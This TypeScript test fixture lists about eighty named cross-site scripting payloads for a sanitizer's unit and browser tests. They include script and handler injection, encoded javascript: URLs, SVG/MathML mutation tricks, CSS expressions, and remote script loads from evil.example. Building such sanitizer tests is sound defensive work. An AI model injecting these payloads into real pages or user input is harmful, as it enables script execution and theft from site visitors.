/**
 * Hostile HTML that a backend document might carry. Each vector, if any of it ran, would set
 * `window.__pwned` (or open an alert). Shared by the sanitizer's unit tests and the Chromium
 * test of the agreement page, which shows them all through the rich-text control.
 */

/** The statement every vector tries to run. */
export const PWN = 'window.__pwned=1'

/**
 * Each name becomes a test title. Some entries run nothing, such as the protocol-relative link,
 * and are caught by the address checks instead. Mind the two levels of escaping: "\t" and "\\" are
 * resolved by TypeScript, while "&#x09;" reaches the HTML parser as an entity, and testing that
 * decoding is the point of such entries. Unclosed entries swallow the start of their neighbours
 * when all are joined into one document, so their position affects that test. A handler for a new
 * event type also needs its name in the EVENTS list of sanitize.test.ts.
 */
export const XSS_VECTORS: readonly (readonly [name: string, html: string])[] = [
  // script elements in their spellings
  ['script element', `<script>${PWN}</script>`],
  ['upper-case script', `<SCRIPT>${PWN}</SCRIPT>`],
  ['script with a source', '<script src="https://evil.example/x.js"></script>'],
  ['script split by a script', `<scr<script>ipt>${PWN}</scr</script>ipt>`],
  ['script doubled brackets', `<<script>script>${PWN}<</script>/script>`],
  ['script with a slash attribute and data source', `<script/xss src="data:,${PWN}"></script>`],
  ['script with a line break in its tag', `<script\n>${PWN}</script\n>`],
  ['module script', `<script type="module">${PWN}</script>`],
  ['unclosed script', `<p>text</p><script>${PWN}`],
  ['script inside a table', `<table><tr><td><script>${PWN}</script></td></tr></table>`],
  // handlers on every kind of element
  ['picture error handler', `<img src=x onerror=${PWN}>`],
  ['upper-case handler', `<IMG SRC="x" ONERROR="${PWN}">`],
  ['handler after a slash', `<img/src=x/onerror=${PWN}>`],
  ['handler with a line break before "="', `<img src=x onerror\n=${PWN}>`],
  ['click on a paragraph', `<p onclick="${PWN}">tap</p>`],
  ['hover on a link', `<a href="https://ok.example/" onmouseover="${PWN}">link</a>`],
  ['handler on a slash-separated span', `<span/onclick=${PWN}>x</span>`],
  ['mouse enter on a block', `<div onmouseenter="${PWN}" onpointerdown="${PWN}">x</div>`],
  ['handlers on table parts', `<table onclick="${PWN}"><tr onmouseover="${PWN}"><td onpointerdown="${PWN}">1</td></tr></table>`],
  ['focus on a list item', `<ul><li tabindex="0" autofocus onfocus="${PWN}">x</li></ul>`],
  ['animation start on a heading', `<h1 style="animation-name:x" onanimationstart="${PWN}">t</h1>`],
  ['body load', `<body onload="${PWN}">x</body>`],
  ['video and audio errors', `<video src=x onerror="${PWN}"></video><audio src=x onerror="${PWN}"></audio>`],
  ['details toggle', `<details open ontoggle="${PWN}"><summary>s</summary></details>`],
  ['marquee start', `<marquee onstart="${PWN}">m</marquee>`],
  ['form fields with focus', `<input autofocus onfocus="${PWN}"><select autofocus onfocus="${PWN}"></select><textarea autofocus onfocus="${PWN}"></textarea>`],
  ['alert from a picture', '<img src=x onerror=alert(1)>'],
  ['picture that evaluates its own source', '<img src=x:alert(alt) onerror=eval(src) alt=0>'],
  // script addresses in href and src
  ['javascript link', `<a href="javascript:${PWN}">x</a>`],
  ['mixed-case javascript link', `<a href="JaVaScRiPt:${PWN}">x</a>`],
  ['javascript link after blanks', `<a href="  \t javascript:${PWN}">x</a>`],
  ['javascript link with a tab entity', `<a href="java&#x09;script:${PWN}">x</a>`],
  ['javascript link with a line-break entity', `<a href="java&#10;script:${PWN}">x</a>`],
  ['javascript link in decimal entities', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>'],
  ['javascript link in hex entities and a named colon', '<a href="&#x6A;avascript&colon;alert(1)">x</a>'],
  ['javascript link with a padded entity without ";"', '<a href="javascript&#0000058alert(1)">x</a>'],
  ['javascript link after a control character', `<a href="\u0001javascript:${PWN}">x</a>`],
  ['data link to a page', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['javascript picture', `<img src="javascript:${PWN}">`],
  ['data SVG picture', '<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+">'],
  ['file picture', '<img src="file:///etc/passwd">'],
  ['blob link', '<a href="blob:https://evil.example/0f0f">x</a>'],
  ['protocol-relative link', '<a href="//evil.example/x">x</a>'],
  ['backslash links', '<a href="\\\\evil.example/x">x</a><a href="/\\evil.example/x">y</a>'],
  ['source set with a script address', `<img src="https://ok.example/a.png" srcset="javascript:${PWN} 1x, x 2x">`],
  ['form action and button formaction', `<form action="javascript:${PWN}"><button formaction="javascript:${PWN}">go</button><input type="submit"></form>`],
  ['xlink:href on an HTML link', `<a xlink:href="javascript:${PWN}">x</a>`],
  ['background attribute', `<table background="javascript:${PWN}"><tr><td>1</td></tr></table>`],
  // SVG and MathML
  ['SVG load', `<svg onload="${PWN}"></svg>`],
  ['SVG link with xlink:href', `<svg><a xlink:href="javascript:${PWN}"><text x="0" y="10">x</text></a></svg>`],
  ['SVG animation begin', `<svg><animate onbegin="${PWN}" attributeName="x" dur="1s"></animate></svg>`],
  ['SVG foreign object', `<svg><foreignObject><img src=x onerror="${PWN}"></foreignObject></svg>`],
  ['SVG style holding a picture', `<svg><style><img src=x onerror="${PWN}"></style></svg>`],
  ['MathML link', `<math href="javascript:${PWN}"><mi>x</mi></math>`],
  ['MathML namespace confusion', `<math><mtext><table><mglyph><style><img src=x onerror="${PWN}">`],
  ['form and MathML nesting', `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror="${PWN}">`],
  // styles
  ['style element import', "<style>@import 'https://evil.example/x.css';</style><p>x</p>"],
  ['style element with a script background', '<style>p{background:url("javascript:alert(1)")}</style><p>x</p>'],
  ['style attribute with url()', `<p style="background:url(javascript:${PWN})">x</p>`],
  ['style attribute with expression()', `<p style="width:expression(${PWN})">x</p>`],
  ['allowed property with an expression', `<p style="color: expression(${PWN})">x</p>`],
  ['allowed property with an escaped url', '<p style="color:\\75 rl(javascript:alert(1))">x</p>'],
  ['binding next to a kept size', '<p style="font-size: 12px; -moz-binding: url(https://evil.example/x.xml#x)">x</p>'],
  ['comment hiding in a style', '<p style="color:red/**/;background:u/**/rl(javascript:alert(1))">x</p>'],
  // frames, objects, forms
  ['frame with a script address', `<iframe src="javascript:${PWN}"></iframe>`],
  ['frame with its own document', `<iframe srcdoc="<script>${PWN}</script>"></iframe>`],
  ['object and embed', `<object data="javascript:${PWN}"></object><embed src="javascript:${PWN}">`],
  ['frameset load', `<frameset onload="${PWN}"><frame src="javascript:${PWN}"></frameset>`],
  // document-level elements
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=javascript:${PWN}">`],
  ['base address', '<base href="javascript:/"><a href="/x">x</a>'],
  ['stylesheet link', '<link rel="stylesheet" href="https://evil.example/x.css">'],
  // templates, fallbacks and comments
  ['template content', `<template><img src=x onerror="${PWN}"></template>`],
  ['noscript closed inside an attribute', `<noscript><p title="</noscript><img src=x onerror=${PWN}>"></noscript>`],
  ['xmp and title wrappers', `<xmp><img src=x onerror="${PWN}"></xmp><title><img src=x onerror="${PWN}"></title>`],
  ['comment holding markup', `<!--<img src=x onerror="${PWN}">-->`],
  ['comment closed early', `<!--><img src=x onerror="${PWN}">-->`],
  ['conditional comment', `<!--[if]><script>${PWN}</script><![endif]-->`],
  // broken markup
  ['unclosed picture tag', `<p>text <img src=x onerror=${PWN}`],
  ['quotes breaking out of an attribute', `<img """><script>${PWN}</script>">`],
  ['attribute without a closing quote', `<a href="https://ok.example/ onclick=${PWN}>x</a>`],
  ['named clobbering', '<img name="getElementById"><form id="x"><input name="attributes"></form><div id="__proto__">x</div>'],
]
